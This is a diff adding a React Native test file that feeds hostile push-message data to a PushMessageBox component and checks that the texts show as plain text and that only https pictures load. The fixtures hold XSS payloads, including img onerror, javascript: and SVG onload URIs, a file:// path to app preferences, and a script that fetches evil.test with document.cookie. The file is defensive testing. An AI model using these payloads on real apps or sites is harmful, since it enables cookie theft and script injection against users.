@@ -1,0 +1,28 @@
+import { screen } from '@testing-library/react-native';
+
+import { renderWithApp } from '../../testing/renderwithapp';
+import { PushMessageBox } from './pushmessagebox';
+
+const HTML_TITLE = '<b>Lift</b> <img src=x onerror="alert(1)"> &amp; <a href="javascript:alert(1)">hier</a>';
+const HTML_BODY = '<script>fetch("https://evil.test/?c="+document.cookie)</script><p style="x">Text &lt;b&gt;</p>';
+const LONG = 'Achtung! '.repeat(20000) + '<i>Ende</i>';
+
+describe('push message with hostile data', () => {
+  it.each([
+    ['HTML in title and body, plain-http picture', { title: HTML_TITLE, body: HTML_BODY, image: 'http://evil.test/p.jpg' }],
+    ['very long texts, script picture', { title: LONG, body: LONG, image: 'javascript:alert(1)' }],
+    ['data picture', { title: 'x', body: 'y', image: 'data:image/svg+xml,<svg onload="alert(1)"/>' }],
+    ['local file picture', { title: 'x', body: 'y', image: 'file:///data/data/app/prefs.xml' }],
+  ])('%s: shows the texts letter for letter as plain text and loads no picture', async (_name, message) => {
+    await renderWithApp(<PushMessageBox message={message} season="winter" />);
+    expect(screen.getByTestId('push-title').props.children).toBe(message.title);
+    expect(screen.getByTestId('push-body').props.children).toBe(message.body);
+    expect(screen.getByTestId('push-picture-empty')).toBeTruthy();
+    expect(screen.queryByTestId('push-picture')).toBeNull();
+  });
+
+  it('an https picture is loaded', async () => {
+    await renderWithApp(<PushMessageBox message={{ title: 't', image: 'https://cdn.example/p.jpg' }} season="sommer" />);
+    expect(JSON.stringify(screen.getByTestId('push-picture').props.source)).toContain('"uri":"https://cdn.example/p.jpg"');
+  });
+});
